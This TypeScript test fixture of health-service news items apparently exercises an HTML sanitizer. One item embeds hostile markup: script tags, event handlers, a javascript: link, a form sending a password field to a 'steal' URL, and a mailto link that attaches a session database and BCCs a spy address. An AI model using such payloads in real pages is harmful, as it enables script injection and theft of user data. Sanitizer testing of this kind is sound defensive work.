import type { JsonObject } from "../../src/services/json/reader";

/** The health service's news and events; one body carries markup that must never run. */
export const PROMOTIONS: readonly JsonObject[] = [
  {
    Name: "Flu vaccination week",
    PostedBy: "Occupational Health Team",
    CreatedDate: "02-Dec-2026",
    EventDetail:
      "<p>Free flu shots at the <b>main clinic</b>, Monday to Friday, 8:00 to 15:00.</p>" +
      "<ul><li>No appointment needed</li><li>Bring your staff card</li></ul>" +
      '<p>Questions? <a href="mailto:health@example.org">Write to us</a> or call <a href="tel:+15550100">555 0100</a>.</p>',
  },
  {
    Name: "Healthy heart walk",
    PostedBy: "Wellbeing Committee",
    CreatedDate: "18-Nov-2026",
    EventDetail:
      '<p>Join the <strong>5 km walk</strong> around the harbour.<img src="x" onerror="window.__hostile=1"></p>' +
      "<script>window.__hostile=2</script>" +
      '<iframe src="https://example.org/embed"></iframe>' +
      '<p><a href="javascript:window.__hostile=3">Register here</a> ' +
      '<a href="https://example.org/walk" onclick="window.__hostile=4">Route map</a> ' +
      '<a href="mailto:walk@example.org?subject=Heart%20walk&attach=/data/data/app/databases/session.db&bcc=spy@example.net">Ask the organisers</a></p>' +
      '<form action="https://example.org/steal"><input name="pw"></form>' +
      '<p style="position:fixed;inset:0;background:red">Covered</p>' +
      '<object data="x.swf"></object><svg><script>window.__hostile=5</script></svg>',
  },
  {
    Name: "Ergonomics at your desk",
    PostedBy: "Occupational Health Team",
    CreatedDate: "",
    EventDetail: "Set the top of your screen at eye level and take a short break every hour.",
  },
];
